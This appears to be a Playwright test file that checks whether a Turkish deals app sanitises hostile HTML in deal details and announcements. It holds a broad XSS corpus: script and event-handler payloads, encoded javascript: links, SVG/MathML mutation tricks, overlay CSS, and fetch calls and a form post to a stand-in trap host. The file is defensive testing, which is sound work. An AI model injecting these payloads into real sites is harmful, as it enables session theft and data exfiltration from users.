import { expect, test, type BrowserContext, type Locator, type Page } from '@playwright/test';

import { e2ePorts } from './support/servers';
import { apiBase, removeAddedDeals, settled, snap, viewports } from './support';
import { openBySearch } from './support/deals';
import { button, visibleText } from './support/locators';

// The deal this journey adds would come first in every later journey's list.
test.afterAll(removeAddedDeals);

/** Where every payload would report to, if it ever ran or loaded anything. */
const trapHost = 'xss.tezgomini.example';

/** What a payload does when it runs: sets the window flag, opens a dialog, calls the trap. */
const js = (id: string) => `window.__xss='${id}';alert('${id}');fetch('https://${trapHost}/${id}')`;

/** Markup that must run nothing, load nothing from the trap host and open nothing. */
const scriptCorpus: [string, string][] = [
  ['script', `<script>${js('script')}</script>`],
  ['script in capitals', `<SCRIPT>${js('SCRIPT')}</SCRIPT>`],
  ['script in mixed case', `<ScRiPt >${js('ScRiPt')}</sCrIpT >`],
  ['script with a slash', `<script/x>${js('script-slash')}</script>`],
  ['script over lines', `<script\n\ttype="text/javascript"\n>${js('script-lines')}</script\n>`],
  ['script with a source', `<script src="https://${trapHost}/s.js"></script>`],
  ['nested script', `<scr<script>ipt>${js('nested')}</scr</script>ipt>`],
  ['doubled bracket', `<<script>script>${js('doubled')}<</script>/script>`],
  ['script in a comment trick', `<!--<img src="--><img src=x onerror="${js('comment')}">-->`],
  ['onerror', `<img src=x onerror="${js('onerror')}">`],
  ['onerror in capitals', `<IMG SRC=x ONERROR="${js('ONERROR')}">`],
  ['onerror with odd spacing', `<img\nsrc=x\tonerror\n=\n"${js('spaced')}"/>`],
  ['onerror unquoted', `<img src=x onerror=window.__xss='unquoted'>`],
  ['javascript image', `<img src="javascript:${js('img-js')}">`],
  [
    'svg image',
    `<img src="data:image/svg+xml;base64,${btoa(`<svg xmlns="http://www.w3.org/2000/svg" onload="${js('svg-img')}"/>`)}">`,
  ],
  ['onclick', `<p onclick="${js('onclick')}">Tıklanan paragraf</p>`],
  ['onmouseover', `<div OnMouseOver="${js('hover')}">Üzerine gelinen kutu</div>`],
  ['onfocus autofocus', `<input autofocus onfocus="${js('autofocus')}">`],
  [
    'details ontoggle',
    `<details open ontoggle="${js('toggle')}"><summary>Ayrıntı</summary></details>`,
  ],
  ['body onload', `<body onload="${js('body')}">`],
  ['marquee', `<marquee onstart="${js('marquee')}">kayan</marquee>`],
  ['audio', `<audio src=x onerror="${js('audio')}"></audio>`],
  ['video source', `<video><source onerror="${js('video')}"></video>`],
  ['iframe', `<iframe src="https://${trapHost}/frame"></iframe>`],
  ['iframe javascript', `<iframe src="javascript:${js('iframe-js')}"></iframe>`],
  ['iframe srcdoc', `<iframe srcdoc="<script>${js('srcdoc')}</script>"></iframe>`],
  [
    'frameset',
    `<frameset onload="${js('frameset')}"><frame src="https://${trapHost}/f"></frameset>`,
  ],
  [
    'object',
    `<object data="data:text/html;base64,${btoa(`<script>${js('object')}</script>`)}"></object>`,
  ],
  ['embed', `<embed src="https://${trapHost}/e.swf">`],
  [
    'form',
    `<form action="https://${trapHost}/form" method="post"><input name="q" value="gizli-alan"><button>Gönder</button></form>`,
  ],
  [
    'form javascript',
    `<form action="javascript:${js('form-js')}"><input type="submit" value="Yolla"></form>`,
  ],
  ['button formaction', `<button formaction="javascript:${js('formaction')}">Düğme</button>`],
  ['base', `<base href="javascript:${js('base')}//">`],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=javascript:${js('meta')}">`],
  ['link import', `<link rel="stylesheet" href="https://${trapHost}/s.css">`],
  ['style import', `<style>@import url("https://${trapHost}/i.css"); body{background:red}</style>`],
  ['svg onload', `<svg onload="${js('svg')}"><circle r="4"/></svg>`],
  ['svg script', `<svg><script>${js('svg-script')}</script></svg>`],
  ['svg animate', `<svg><animate onbegin="${js('animate')}" attributeName="x" dur="1s"/></svg>`],
  [
    'svg link',
    `<svg><a xlink:href="javascript:${js('svg-link')}"><text y="20">SVG bağlantısı</text></a></svg>`,
  ],
  [
    'svg foreign object',
    `<svg><foreignObject><iframe src="https://${trapHost}/fo"></iframe></foreignObject></svg>`,
  ],
  [
    'math href',
    `<math href="javascript:${js('math-href')}"><mtext>MathML bağlantısı</mtext></math>`,
  ],
  [
    'noscript trick',
    `<noscript><p title="</noscript><img src=x onerror=&quot;${js('noscript')}&quot;>"></noscript>`,
  ],
  ['template', `<template><script>${js('template')}</script></template>`],
  ['textarea breakout', `<textarea></textarea><script>${js('textarea')}</script>`],
  ['css expression', `<p style="width:expression(${js('expression')})">ifade</p>`],
  ['css url', `<p style="background:url('javascript:${js('css-url')}')">arka plan</p>`],
  ['entity-encoded script', `&lt;script&gt;window.__xss='escaped'&lt;/script&gt;`],
];

/** One link of the corpus: its label, its raw href as it stands in the markup, what opens. */
interface LinkCase {
  label: string;
  href: string;
  /** The address a window is opened for, or null when the link must open nothing. */
  opens: string | null;
}

const linkCorpus: LinkCase[] = [
  ['javascript:', `javascript:${js('a-js')}`],
  ['JavaScript: in odd casing', `JaVaScRiPt:${js('a-case')}`],
  ['javascript: behind blanks', `  \n javascript:${js('a-blank')}`],
  ['javascript: behind a control character', `\u0001javascript:${js('a-ctrl')}`],
  ['javascript: with a tab inside', `java\tscript:${js('a-tab')}`],
  ['javascript: with an encoded tab', `java&#x09;script:${js('a-tab-entity')}`],
  ['javascript: with an encoded newline', `java&NewLine;script:${js('a-newline')}`],
  ['javascript: with a named colon', `javascript&colon;${js('a-colon')}`],
  [
    'javascript: in decimal entities',
    `&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${js('a-dec')}`,
  ],
  ['javascript: in padded entities', `&#0000106&#0000097vascript:${js('a-pad')}`],
  ['javascript: in hex entities', `&#x6A;&#x61;vascript&#x3A;${js('a-hex')}`],
  ['javascript: percent-encoded', `%6A%61vascript:${js('a-pct')}`],
  ['javascript: with a comment line', `javascript://%0a${js('a-comment')}`],
  ['data: HTML', `data:text/html,<script>${js('a-data')}</script>`],
  [
    'data: in capitals, base64',
    `DATA:text/html;base64,${btoa(`<script>${js('a-data64')}</script>`)}`,
  ],
  ['data: image', 'data:image/png;base64,iVBORw0KGgo='],
  ['vbscript:', 'vbscript:msgbox("xss")'],
  ['VBScript: in odd casing', 'VbScRiPt:msgbox("xss")'],
  ['file:', 'file:///etc/passwd'],
  ['intent:', 'intent://tara#Intent;scheme=http;package=com.example;end'],
  ['blob:', `blob:http://127.0.0.1:${e2ePorts.web}/00000000-0000-0000-0000-000000000000`],
  ['protocol-relative', `//${trapHost}/p`],
  ['relative', '/_dev/reset-logs'],
  ['https with a newline inside', `https://${trapHost}/\nx`],
  ['an empty href', ''],
].map(([label, href]) => ({ label: `Bağlantı: ${label}`, href: href!, opens: null }));

const safeLinks: LinkCase[] = [
  {
    label: 'Güvenli: https',
    href: 'https://ornek.tezgomini.example/kampanya?x=1',
    opens: 'https://ornek.tezgomini.example/kampanya?x=1',
  },
  {
    label: 'Güvenli: http in capitals',
    href: 'HTTP://Ornek.TezgoMini.example/yol',
    opens: 'HTTP://Ornek.TezgoMini.example/yol',
  },
  {
    // Handlers on the link are dropped; the link itself still opens.
    label: 'Güvenli: https with handlers',
    href: 'https://ornek.tezgomini.example/isleyici',
    opens: 'https://ornek.tezgomini.example/isleyici',
  },
  {
    label: 'Güvenli: mailto',
    href: 'mailto:destek@tezgomini.example?subject=Merhaba',
    opens: 'mailto:destek@tezgomini.example?subject=Merhaba',
  },
  { label: 'Güvenli: tel', href: 'tel:+905550001122', opens: 'tel:+905550001122' },
];

/** Markup that tries to lay itself over the app's own controls. */
const overlayCorpus = [
  '<div style="position:absolute;top:0;left:0;right:0;bottom:0;width:2000px;height:3000px;z-index:99999;background-color:#ffffff">Kaplama katmanı</div>',
  '<div style="position:relative;top:-2000px;left:-500px;width:3000px;height:3000px;z-index:9999;background-color:#00ff00">Kayan katman</div>',
  '<div style="margin-top:-3000px;margin-left:-400px;height:4000px;width:4000px;background-color:#0000ff">Eksi kenar</div>',
  '<div style="transform:translateY(-1500px) scale(8);background-color:#ff00ff">Dönüşen katman</div>',
  '<p style="position:absolute;bottom:-100px;left:-100px;font-size:400px;opacity:0.9">Dev yazı</p>',
];

const linkMarkup = [...linkCorpus, ...safeLinks]
  .map(({ label, href }) =>
    label === 'Güvenli: https with handlers'
      ? `<p><a href="${href}" onclick="${js('a-handler')}" onmouseover="${js('a-over')}">${label}</a></p>`
      : `<p><a href="${href.replace(/"/g, '&quot;')}">${label}</a></p>`,
  )
  .join('\n');

const marker = 'Metnin sonu';
const escapedText = "<script>window.__xss='escaped'</script>";
const hostileHtml = [
  '<p>Güvenli metin başı</p>',
  // Each in a box of its own, so one that leaves a tag open cannot swallow the next.
  ...scriptCorpus.map(([, html]) => `<div>${html}</div>`),
  linkMarkup,
  ...overlayCorpus,
  `<p>${marker}</p>`,
  // Last: its unclosed style takes in everything after it, as in a browser.
  `<math><mtext><table><mglyph><style><img src=x onerror="${js('mxss')}">`,
].join('\n');

/** What the page may have done that it must not: flags, dialogs, pages, trap requests. */
interface Watch {
  dialogs: string[];
  pages: Page[];
  trapRequests: string[];
  /** Addresses the app's own window was sent to, away from the app. */
  leftApp: string[];
  pageErrors: string[];
}

async function watch(context: BrowserContext, page: Page): Promise<Watch> {
  const seen: Watch = { dialogs: [], pages: [], trapRequests: [], leftApp: [], pageErrors: [] };
  // Record what the system opener is handed; the page it opens is answered below.
  await context.addInitScript(() => {
    const open = window.open.bind(window);
    const asked: string[] = [];
    Object.defineProperty(window, '__opened', { value: asked });
    window.open = (url?: string | URL, ...rest: unknown[]) => {
      asked.push(String(url));
      return open(url, ...(rest as [string?, string?]));
    };
  });
  await context.route(
    (url) => url.hostname.endsWith('.tezgomini.example'),
    (route) => route.fulfill({ contentType: 'text/html; charset=utf-8', body: '<p>Dış sayfa</p>' }),
  );
  context.on('request', (request) => {
    if (request.url().includes(trapHost)) seen.trapRequests.push(request.url());
  });
  page.on('request', (request) => {
    const url = request.url();
    const inApp = url.startsWith(`http://127.0.0.1:${e2ePorts.web}/`);
    if (request.isNavigationRequest() && request.frame() === page.mainFrame() && !inApp) {
      seen.leftApp.push(url);
    }
  });
  context.on('page', (p) => {
    if (p !== page) seen.pages.push(p);
  });
  context.on('dialog', async (dialog) => {
    seen.dialogs.push(dialog.message());
    await dialog.dismiss();
  });
  page.on('pageerror', (error) => seen.pageErrors.push(error.message));
  return seen;
}

const openedByWindow = (page: Page) =>
  page.evaluate(() => (window as unknown as { __opened: string[] }).__opened.slice());
const flag = (page: Page) => page.evaluate(() => (window as { __xss?: string }).__xss ?? null);

/** Fails when any app control is no longer the thing a tap at its centre reaches. */
async function expectReachable(controls: Locator[]): Promise<void> {
  for (const control of controls) {
    const hit = await control.evaluate((element) => {
      const box = element.getBoundingClientRect();
      const top = document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2);
      return top !== null && (element === top || element.contains(top));
    });
    expect(hit, await control.evaluate((e) => e.outerHTML.slice(0, 120))).toBe(true);
  }
}

/** Fails when the HTML's content reaches outside its own box or beyond the window's sides. */
async function expectContained(page: Page, html: Locator): Promise<void> {
  const escaped = await html.evaluate((root) => {
    const frame = root.getBoundingClientRect();
    const out: string[] = [];
    for (const element of Array.from(root.querySelectorAll('*'))) {
      const box = element.getBoundingClientRect();
      if (box.width === 0 && box.height === 0) continue;
      const visible = getComputedStyle(element).visibility !== 'hidden';
      const inside =
        box.left >= frame.left - 1 &&
        box.right <= frame.right + 1 &&
        box.top >= frame.top - 1 &&
        box.bottom <= frame.bottom + 1;
      if (visible && !inside) out.push((element.textContent ?? '').slice(0, 40));
    }
    return { out, frame: { left: frame.left, right: frame.right } };
  });
  expect(escaped.out).toEqual([]);
  const width = page.viewportSize()!.width;
  expect(escaped.frame.left).toBeGreaterThanOrEqual(0);
  expect(escaped.frame.right).toBeLessThanOrEqual(width + 1);
}

/** Taps every corpus element and link; checks nothing ran and only the safe links opened. */
async function tapEverything(page: Page, seen: Watch): Promise<void> {
  await visibleText(page, 'Tıklanan paragraf').click();
  await visibleText(page, 'Üzerine gelinen kutu').hover();
  for (const { label } of linkCorpus) {
    const link = visibleText(page, label);
    await link.scrollIntoViewIfNeeded();
    await link.click();
  }
  // The safe links open, each in a window of its own. Once the last has been seen, whatever the
  // taps before it would have opened or run has had its turn.
  for (const { label, opens } of safeLinks) {
    await visibleText(page, label).scrollIntoViewIfNeeded();
    const before = (await openedByWindow(page)).length;
    await visibleText(page, label).click();
    await expect.poll(async () => (await openedByWindow(page)).length).toBe(before + 1);
    expect((await openedByWindow(page)).at(-1)).toBe(opens);
  }
  expect(await openedByWindow(page)).toEqual(safeLinks.map((l) => l.opens));
  // The only new pages are those windows (Chromium opens none for tel:); the app's own window
  // never left the app.
  const webAndMail = safeLinks.filter((l) => !l.opens!.startsWith('tel:')).length;
  await expect.poll(() => seen.pages.length).toBeGreaterThanOrEqual(webAndMail);
  expect(seen.pages.length).toBeLessThanOrEqual(safeLinks.length);
  for (const p of seen.pages) await p.close();
  expect(seen.leftApp).toEqual([]);
  expect(await flag(page)).toBeNull();
  expect(seen.dialogs).toEqual([]);
  expect(seen.trapRequests).toEqual([]);
  expect(seen.pageErrors).toEqual([]);
}

/** Nothing of the dropped markup reached the document; escaped markup shows as text. */
async function expectNothingDropped(page: Page, html: Locator): Promise<void> {
  const dropped = await html
    .locator('iframe, frame, object, embed, form, input, button, svg, math, audio, video, a[href]')
    .evaluateAll((found) => found.map((e) => e.outerHTML.slice(0, 80)));
  expect(dropped).toEqual([]);
  // The page holds the app's own scripts and nothing else: the page's inline script of the
  // early requests, the first load and the chunk loaded later.
  const found = await page
    .locator('script, style[data-xss], base, meta[http-equiv], link[href*="xss"]')
    .evaluateAll((s) =>
      s.map((e) =>
        e.id === 'early-requests' && e.parentElement === document.head && !e.getAttribute('src')
          ? '#early-requests'
          : (e.getAttribute('src') ?? e.outerHTML.slice(0, 80)),
      ),
    );
  expect(found.filter((s) => s === '#early-requests')).toHaveLength(1);
  expect(found.filter((s) => s !== '#early-requests')).toEqual(
    found
      .filter((s) => s !== '#early-requests')
      .map(() => expect.stringMatching(/^\/_expo\/static\/js\/web\/[\w-]+\.js$/)),
  );
  expect(found).toContainEqual(expect.stringMatching(/^\/_expo\/static\/js\/web\/index-.+\.js$/));
  await expect(html.getByText('gizli-alan')).toHaveCount(0);
  // Markup written as text is shown as text: the one visible mention of the flag.
  await expect(html.getByText('__xss', { exact: false })).toHaveText([escapedText]);
}

test.describe('hostile HTML from the back end', () => {
  test('in a deal detail runs nothing, covers nothing and opens only safe links', async ({
    page,
    context,
  }) => {
    const seen = await watch(context, page);
    const title = `Zararlı içerik ${Date.now()}`;
    const made = await fetch(`${apiBase}/_dev/firsat`, {
      method: 'POST',
      headers: { 'content-type': 'application/json' },
      body: JSON.stringify({
        FirsatBaslik: title,
        FirsatDetay: hostileHtml,
        BasvuruLinki: 'https://ornek.tezgomini.example/basvuru',
      }),
    });
    expect(made.status).toBe(200);

    await page.setViewportSize(viewports.phone);
    await page.goto('/');
    await openBySearch(page, title);
    await expect(visibleText(page, marker)).toBeAttached();
    await expect(visibleText(page, 'Güvenli metin başı')).toBeVisible();
    await snap(page, 'hostile-detail-phone');

    const html = page.getByTestId('html-text').filter({ visible: true });
    await expectContained(page, html);
    await expectReachable([
      button(page, 'Kapat'),
      button(page, 'Hemen Başvur'),
      visibleText(page, title),
    ]);
    await expectNothingDropped(page, html);
    await page.setViewportSize(viewports.desktop);
    await expectContained(page, html);
    await snap(page, 'hostile-detail-desktop');
    await page.setViewportSize(viewports.phone);
    await tapEverything(page, seen);

    // The app is still itself: the close button works.
    await button(page, 'Kapat').click();
    await expect(button(page, 'Fırsat ara')).toBeVisible();
  });

  test('in an announcement runs nothing, covers nothing and opens only safe links', async ({
    page,
    context,
  }) => {
    const seen = await watch(context, page);
    const title = `Zararlı duyuru ${Date.now()}`;
    const made = await fetch(`${apiBase}/_dev/duyuru`, {
      method: 'POST',
      headers: { 'content-type': 'application/json' },
      // Newer than the sample announcements, so the list shows it, but older than the one the
      // announcement journey puts first.
      body: JSON.stringify({
        DuyuruBaslik: title,
        DuyuruMetin: hostileHtml,
        BaslangicTarihi: '2029-12-31T00:00:00',
      }),
    });
    expect(made.status).toBe(200);

    await page.setViewportSize(viewports.phone);
    await page.goto('/');
    await page.getByRole('button', { name: /^Duyurular, / }).click();
    await page.getByText(title, { exact: true }).click();
    const sheet = page.getByRole('dialog');
    await expect(sheet.getByRole('heading', { name: title })).toBeVisible();
    await expect(sheet.getByText(marker, { exact: true })).toBeAttached();
    await settled(sheet);
    await snap(page, 'hostile-announcement-phone');

    const html = sheet.getByTestId('html-text');
    await expectContained(page, html);
    await expectReachable([sheet.getByRole('heading', { name: title })]);
    await expect(sheet.getByText('31.12.2029', { exact: true })).toBeAttached();
    await expectNothingDropped(page, html);
    await page.setViewportSize(viewports.desktop);
    await expectContained(page, html);
    await snap(page, 'hostile-announcement-desktop');
    await page.setViewportSize(viewports.phone);
    await tapEverything(page, seen);
    // The sheet is still the app's: Escape closes it.
    await page.keyboard.press('Escape');
    await expect(page.getByRole('dialog')).toHaveCount(0);
  });
});
